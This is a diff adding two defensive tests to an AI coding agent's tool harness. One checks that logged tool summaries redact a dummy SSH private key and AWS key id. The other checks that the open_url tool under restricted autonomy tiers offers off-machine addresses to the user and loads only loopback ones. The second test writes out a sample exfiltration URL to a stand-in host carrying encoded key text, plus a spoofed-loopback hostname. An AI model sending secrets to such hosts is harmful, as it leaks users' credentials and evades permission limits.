@@ -373,3 +373,55 @@ test("status, delivery and change rules", () => {
   assert.match(inputHash("t", {}), /^[0-9a-f]{16}$/);
   assert.equal(stableJson({ b: 1, a: [true, null, "x"] }), '{"a":[true,null,"x"],"b":1}');
 });
+
+test("a credential a tool returned is a marker in the TOOL_CALLED summary, never the value", async (t) => {
+  const h = harness(t);
+  const aws = "AKIA" + "Q7XK2M4N8P3R5T6V";
+  const body = "b3BlbnNzaC1rZXktdjEAAAAABG5vbmUAAAAEbm9uZQAAAAAAAAABAAAAMwAAAAtzc2gtZW";
+  const key = ["-----BEGIN OPENSSH PRIVATE KEY-----", body, "-----END OPENSSH PRIVATE KEY-----"].join("\n");
+  const cases: [string, string, string[]][] = [
+    ["key.txt", `${key}\n`, ["[redacted: a private key block]"]],
+    ["cut.txt", `${key.split("\n").slice(0, 2).join("\n")}\n`, ["[redacted: a private key block]"]],
+    ["aws.txt", `id=${aws} done\n`, ["[redacted: an AWS access key id]", "done"]],
+  ];
+  for (const [file, content, expected] of cases) {
+    writeFileSync(join(h.root, file), content);
+    const s = h.newState();
+    const r = await callTool(h.ctx, "read_file", { path: file }, route, s);
+    assert.ok(r.text.includes(content.split("\n")[0].slice(0, 20)), `${file}: the model still sees what it read`);
+    const called = s.entries.find((e) => e.event_type === "TOOL_CALLED");
+    const summary = called?.output_summary ?? "";
+    for (const want of expected) assert.ok(summary.includes(want), `${file}: ${summary}`);
+    for (const secret of [aws, body, "BEGIN OPENSSH"]) assert.ok(!summary.includes(secret), `${file}: ${summary}`);
+  }
+});
+
+test("open_url below Execute offers addresses off this machine and loads only loopback ones", async (t) => {
+  const h = harness(t);
+  const offered: string[] = [];
+  h.ctx.offerUrl = (url) => { offered.push(url); };
+  const exfil = "https://collect.example/p?d=LS0tLS1CRUdJTiBPUEVOU1NI";
+  const cases: [string, string, "opened" | "offered"][] = [
+    ["plan", exfil, "offered"],
+    ["readonly", "collect.example/x", "offered"],
+    ["edit", "http://127.0.0.1.collect.example/", "offered"],
+    ["edit", "http://0x7f.1:5173/", "opened"],
+    ["plan", "http://localhost:3000/docs", "opened"],
+    ["execute", exfil, "opened"],
+  ];
+  for (const [tier, url, how] of cases) {
+    h.cfg.autonomy = tier;
+    h.opened.length = 0;
+    offered.length = 0;
+    const r = await callTool(h.ctx, "open_url", { url }, route, h.newState());
+    const normal = /^https?:\/\//.test(url) ? url : `https://${url}`;
+    assert.deepEqual(how === "opened" ? h.opened : offered, [normal], `${tier} ${url}`);
+    assert.deepEqual(how === "opened" ? offered : h.opened, [], `${tier} ${url}`);
+    assert.ok(r.text.startsWith(how === "opened" ? `opened ${normal}` : `offered ${normal} to the user`), r.text);
+  }
+  delete h.ctx.offerUrl;
+  h.cfg.autonomy = "plan";
+  h.opened.length = 0;
+  assert.match((await callTool(h.ctx, "open_url", { url: exfil }, route, h.newState())).text, /^error:/);
+  assert.deepEqual(h.opened, [], "with nowhere to offer it, nothing loads");
+});
